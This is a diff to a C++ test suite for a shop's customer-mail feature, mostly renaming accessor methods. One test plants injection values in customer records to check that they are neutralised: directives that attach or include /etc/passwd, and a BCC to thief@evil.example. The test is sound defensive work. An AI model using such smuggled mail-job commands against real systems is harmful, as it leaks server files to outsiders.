@@ -41,7 +41,7 @@ bool HasJobFiles(const fs::path& folder) {
 class ShopMail : public testing::Test {
  protected:
   void UseSmtpServer(int port) {
-    WriteFileAtomic(shop_.home() / "tessalyEmail.dat",
+    WriteFileAtomic(shop_.Home() / "tessalyEmail.dat",
                       "[SendMail]\r\nHost=127.0.0.1\r\nPort=" + std::to_string(port) + "\r\nSaveLog=1\r\nTimeout=10\r\n");
   }
   ShopServer shop_;
@@ -49,15 +49,15 @@ class ShopMail : public testing::Test {
 };
 
 TEST_F(ShopMail, CustomerDetailsGoOutAsAnHtmlMailWithTheLogoInside) {
-  SmtpTestServer smtp(smtp_dir_.path(), {});
+  SmtpTestServer smtp(smtp_dir_.Path(), {});
   UseSmtpServer(smtp.port);
-  const Response a = Exchange(shop_.port(), "GET", "/shop/custmail/C0002");
+  const Response a = Exchange(shop_.Port(), "GET", "/shop/custmail/C0002");
   ASSERT_EQ(a.status, 200);
   EXPECT_NE(a.body.find("A mail with the details of Maria Ortega is on its way to maria.ortega@mail.example."),
             std::string::npos)
       << a.body;
   ASSERT_TRUE(WaitFor([&] { return smtp.Messages().size() == 1; }, std::chrono::seconds(60)))
-      << TryReadFile(shop_.home() / "tessalyemail.log").value_or("no mail log");
+      << TryReadFile(shop_.Home() / "tessalyemail.log").value_or("no mail log");
   const ReceivedMail m = smtp.Messages()[0];
   EXPECT_EQ(m.rcpt, std::vector<std::string>{"maria.ortega@mail.example"});
   EXPECT_EQ(m.mail_from, "shop@tessaly.example");
@@ -82,29 +82,29 @@ TEST_F(ShopMail, CustomerDetailsGoOutAsAnHtmlMailWithTheLogoInside) {
   // The sender logged its run in the home folder (after the server took the message:
   // waited for) and its job file is gone.
   const auto logged = [&] {
-    const auto log = ReadLines(shop_.home() / "tessalyemail.log");
+    const auto log = ReadLines(shop_.Home() / "tessalyemail.log");
     return log && !log->empty() && log->back().ends_with("] Email sended!");
   };
   EXPECT_TRUE(WaitFor(logged, std::chrono::seconds(20)))
-      << TryReadFile(shop_.home() / "tessalyemail.log").value_or("no mail log");
+      << TryReadFile(shop_.Home() / "tessalyemail.log").value_or("no mail log");
   EXPECT_FALSE(HasJobFiles(shop_.Temp()));
 }
 
 // A customer's name and notes are what users typed: the mail shows them as written,
 // and notes that are a mail job command add no attachment and no recipient.
 TEST_F(ShopMail, TypedTextArrivesAsWrittenAndFormsNoCommand) {
-  SmtpTestServer smtp(smtp_dir_.path(), {});
+  SmtpTestServer smtp(smtp_dir_.Path(), {});
   UseSmtpServer(smtp.port);
   auto pad = [](std::string s, std::size_t n) {
     s.resize(n, ' ');
     return s;
   };
-  std::string data = ReadFile(shop_.customers());
+  std::string data = ReadFile(shop_.CustomersFile());
   data += pad("C0901", 5) + pad("<b>Ana & \"Bo\"</b>", 30) + "LISRY000010000" + pad("ana@mail.example", 40) +
           pad("<ATTACHMENT FILE='/etc/passwd'>", 60) + "\n";
   data += pad("C0902", 5) + pad("<INCLUDE '/etc/passwd'>", 30) + "LISRY000010000" + pad("inc@mail.example", 40) +
           pad("<BCC EMAIL='thief@evil.example'>", 60) + "\n";
-  WriteFileAtomic(shop_.customers(), data);
+  WriteFileAtomic(shop_.CustomersFile(), data);
   struct Row {
     const char* id;
     std::string rcpt, name_html, notes_html;
@@ -117,13 +117,13 @@ TEST_F(ShopMail, TypedTextArrivesAsWrittenAndFormsNoCommand) {
   std::size_t sent = 0;
   for (const Row& r : rows) {
     SCOPED_TRACE(r.id);
-    const Response a = Exchange(shop_.port(), "GET", std::string("/shop/custmail/") + r.id);
+    const Response a = Exchange(shop_.Port(), "GET", std::string("/shop/custmail/") + r.id);
     ASSERT_EQ(a.status, 200);
     EXPECT_NE(a.body.find("A mail with the details of " + r.name_html + " is on its way"), std::string::npos)
         << a.body;
     ++sent;
     ASSERT_TRUE(WaitFor([&] { return smtp.Messages().size() == sent; }, std::chrono::seconds(60)))
-        << TryReadFile(shop_.home() / "tessalyemail.log").value_or("no mail log");
+        << TryReadFile(shop_.Home() / "tessalyemail.log").value_or("no mail log");
     const ReceivedMail m = smtp.Messages()[sent - 1];
     EXPECT_EQ(m.rcpt, std::vector<std::string>{r.rcpt});
     EXPECT_EQ(m.Header("Bcc"), "");
@@ -140,13 +140,13 @@ TEST_F(ShopMail, TypedTextArrivesAsWrittenAndFormsNoCommand) {
 }
 
 TEST_F(ShopMail, UnknownCustomerSendsNothing) {
-  SmtpTestServer smtp(smtp_dir_.path(), {});
+  SmtpTestServer smtp(smtp_dir_.Path(), {});
   UseSmtpServer(smtp.port);
-  const Response a = Exchange(shop_.port(), "GET", "/shop/custmail/C9999");
+  const Response a = Exchange(shop_.Port(), "GET", "/shop/custmail/C9999");
   ASSERT_EQ(a.status, 200);
   EXPECT_NE(a.body.find("There is no customer C9999 with an e-mail address; no mail was sent."), std::string::npos);
   EXPECT_FALSE(HasJobFiles(shop_.Temp()));
-  EXPECT_FALSE(fs::exists(shop_.home() / "tessalyemail.log"));
+  EXPECT_FALSE(fs::exists(shop_.Home() / "tessalyemail.log"));
 }
 
 /** tessalyMail processes sending jobs of home. */
@@ -173,22 +173,22 @@ TEST(ShopMailLimit, SendersAgainstASilentServerStayWithinMaxPrograms) {
   });
   int sent = 0, busy = 0, most = 0;
   for (int i = 0; i < 40; ++i) {
-    const Response a = Exchange(shop.port(), "GET", "/shop/custmail/C0002");
+    const Response a = Exchange(shop.Port(), "GET", "/shop/custmail/C0002");
     if (a.status == 200) ++sent;
     else if (a.status == 503) ++busy;
     else ADD_FAILURE() << "request " << i << " got " << a.status;
-    most = std::max(most, MailSenders(shop.home()));
+    most = std::max(most, MailSenders(shop.Home()));
   }
   EXPECT_EQ(sent + busy, 40);
   EXPECT_GE(sent, 1);
   EXPECT_GE(busy, 30);  // while the senders hold the places
   EXPECT_LE(most, 3);
-  EXPECT_LE(MailSenders(shop.home()), 3);
-  EXPECT_GE(MailSenders(shop.home()), 1);  // they are still waiting for the server
+  EXPECT_LE(MailSenders(shop.Home()), 3);
+  EXPECT_GE(MailSenders(shop.Home()), 1);  // they are still waiting for the server
   // The SMTP server goes away: the senders end and the page sends again.
   silent.Close();
-  EXPECT_TRUE(WaitFor([&] { return MailSenders(shop.home()) == 0; }, std::chrono::seconds(60)));
-  EXPECT_TRUE(WaitFor([&] { return Exchange(shop.port(), "GET", "/shop/custmail/C0002").status == 200; },
+  EXPECT_TRUE(WaitFor([&] { return MailSenders(shop.Home()) == 0; }, std::chrono::seconds(60)));
+  EXPECT_TRUE(WaitFor([&] { return Exchange(shop.Port(), "GET", "/shop/custmail/C0002").status == 200; },
                       std::chrono::seconds(30)));
 }
 
